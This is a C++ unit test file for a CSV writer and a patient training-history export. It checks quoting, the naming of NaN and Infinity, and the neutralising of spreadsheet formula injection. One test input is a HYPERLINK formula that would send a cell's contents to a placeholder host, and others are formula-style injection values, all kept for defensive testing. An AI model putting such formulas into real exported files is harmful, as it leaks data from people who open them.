#include "host/HistoryCsv.h"

#include "host/CsvWriter.h"
#include "host/PatientName.h"
#include "toolkit/DateTime.h"

#include <gtest/gtest.h>

#include <limits>

namespace {

TEST(CsvWriter, QuotesWhatWouldBreakAField)
{
    struct Case {
        const char* Value;
        const char* Written;
    };
    const Case cases[] = {
        { "Jan", "Jan" },
        { "Kowalska, Żaneta", "\"Kowalska, Żaneta\"" },
        { "Łukasz \"Łuki\" Wąs", "\"Łukasz \"\"Łuki\"\" Wąs\"" },
        { "dwa\nwiersze", "\"dwa\nwiersze\"" },
        { "", "" },
    };
    for (const Case& c : cases) {
        CsvWriter csv;
        // The second field "x" proves that the separator lands outside the closing quote, and an
        // empty value is written as nothing at all, not as a pair of quotes.
        csv.Field(c.Value).Field("x").EndRow();
        EXPECT_EQ(csv.Text(), std::string(c.Written) + ",x\r\n") << c.Value;
    }
}

// A cell a spreadsheet would run as a formula on opening the file shows as text instead;
// numbers, negative ones included, stay numbers.
TEST(CsvWriter, ACellThatWouldBeAFormulaIsWrittenAsText)
{
    struct Case {
        const char* Value;
        const char* Written;
    };
    const Case cases[] = {
        { "=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
            "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\"" },
        { "=1+1", "\"'=1+1\"" },
        { "+48 600 100 200", "\"'+48 600 100 200\"" },
        { "-2+3", "\"'-2+3\"" },
        { "@SUM(A1:A2)", "\"'@SUM(A1:A2)\"" },
        { "\tTab", "\"'\tTab\"" },
        { "\rpowrót", "\"'\rpowrót\"" },
        { "-", "\"'-\"" },
        { "-2", "-2" },
        { "-3.5", "-3.5" },
        { "+7", "+7" },
        { "Anna =1+1", "Anna =1+1" },
        { "Żaneta-Kowalska", "Żaneta-Kowalska" },
    };
    for (const Case& c : cases) {
        CsvWriter csv;
        csv.Field("x").Field(c.Value).EndRow();
        EXPECT_EQ(csv.Text(), std::string("x,") + c.Written + "\r\n") << c.Value;
    }
}

TEST(HistoryCsv, GivesTheRecordsFieldsWithSecondsAndEmptyNones)
{
    StoredTraining done;
    InitResults(done.Record);
    done.Patient = "Kowalska, \"Żaneta\"";
    done.Started = "2026-05-04T09:07:05";
    done.Record.StartTime = EncodeDate(2026, 5, 4) + EncodeTime(9, 7, 5, 0);
    // 1 h 2 min 3.5 s is 3600 + 120 + 3.5, which the expected row shows as 3723.5.
    done.Record.CzasPracy = EncodeTime(1, 2, 3, 500);
    done.Record.Total = 8;
    done.Record.Correct = 6;
    done.Record.LevelStart = 3;
    done.Record.LevelStop = 4;
    done.Record.Score = 41.25f;
    done.Record.MinTime = 2;
    done.Record.MaxTime = 9;
    done.Record.AvgTime = 4.5f;
    done.Record.Percent = 99;
    done.Props = "GapfillCBKategoria=Owoce i warzywa; GapfillEPoziom=4; ";
    // The copy keeps the patient and the settings text; resetting the record below clears its
    // figures but not those two.
    StoredTraining none = done;
    InitResults(none.Record); // no task: 100, 0, 60 and 0 mean none
    // Dates count in days, so adding 1 gives the same time on the next day, 2026-05-05.
    none.Record.StartTime = done.Record.StartTime + 1;
    none.Record.UsrBreak = 1;
    none.Started = "2026-05-05T09:07:05";

    std::string csv = HistoryCsv({ none, done }); // newest first, as the store gives them
    EXPECT_EQ(csv,
        "StartTime,CzasPracy,CzasPrzerw,HostParam1,HostParam2,LevelStart,LevelStop,Correct,Incorrect,Total,"
        "TimeExp,Pauses,Extra,Corrections,Score,MinTime,MaxTime,AvgTime,Script,Props,Percent,UsrBreak,"
        "Patient,"
        "Started\r\n"
        "2026-05-04 09:07:05,3723.5,0,0,0,3,4,6,0,8,0,0,0,0,41.25,2,9,4.5,,"
        "GapfillCBKategoria=Owoce i warzywa; GapfillEPoziom=4; ,99,0,\"Kowalska, \"\"Żaneta\"\"\","
        "2026-05-04T09:07:05\r\n"
        "2026-05-05 09:07:05,0,0,0,0,,,0,0,0,0,0,0,0,0,,,,,"
        "GapfillCBKategoria=Owoce i warzywa; GapfillEPoziom=4; ,99,1,\"Kowalska, \"\"Żaneta\"\"\","
        "2026-05-05T09:07:05\r\n");
}

TEST(HistoryCsv, NumbersThatAreNotFiniteAreNamedAndNoStartIsMadeUp)
{
    const double nan = std::numeric_limits<double>::quiet_NaN();
    const double infinity = std::numeric_limits<double>::infinity();
    StoredTraining odd;
    InitResults(odd.Record);
    odd.Record.StartTime = nan;
    odd.Record.CzasPracy = infinity;
    odd.Record.Total = odd.Record.Correct = 2;
    odd.Record.LevelStart = odd.Record.LevelStop = 1;
    odd.Record.Score = static_cast<float>(nan);
    odd.Record.MinTime = static_cast<float>(-infinity);
    odd.Record.MaxTime = 4;
    odd.Record.Percent = nan;
    EXPECT_EQ(HistoryCsv({ odd }).substr(HistoryCsv({}).size()),
        "NaN,Infinity,0,0,0,1,1,2,0,2,0,0,0,0,NaN,\"'-Infinity\",4,0,,,NaN,0,,\r\n");
}

// The names are the patient's as typed; only the export guards the spreadsheet.
TEST(HistoryCsv, APatientNamedLikeAFormulaIsKeptAsTypedAndExportedAsText)
{
    StoredTraining training;
    InitResults(training.Record);
    training.Started = "2026-05-04T09:07:05";
    for (const char* name : { "=1+1", "+48 600 100 200", "-2+3", "@SUM(A1:A2)" }) {
        EXPECT_EQ(PatientNameProblem(name), "") << name;
        training.Patient = name;
        std::string csv = HistoryCsv({ training });
        EXPECT_NE(csv.find(std::string(",\"'") + name + "\",2026-05-04T09:07:05\r\n"), std::string::npos)
            << csv;
    }
}

} // namespace
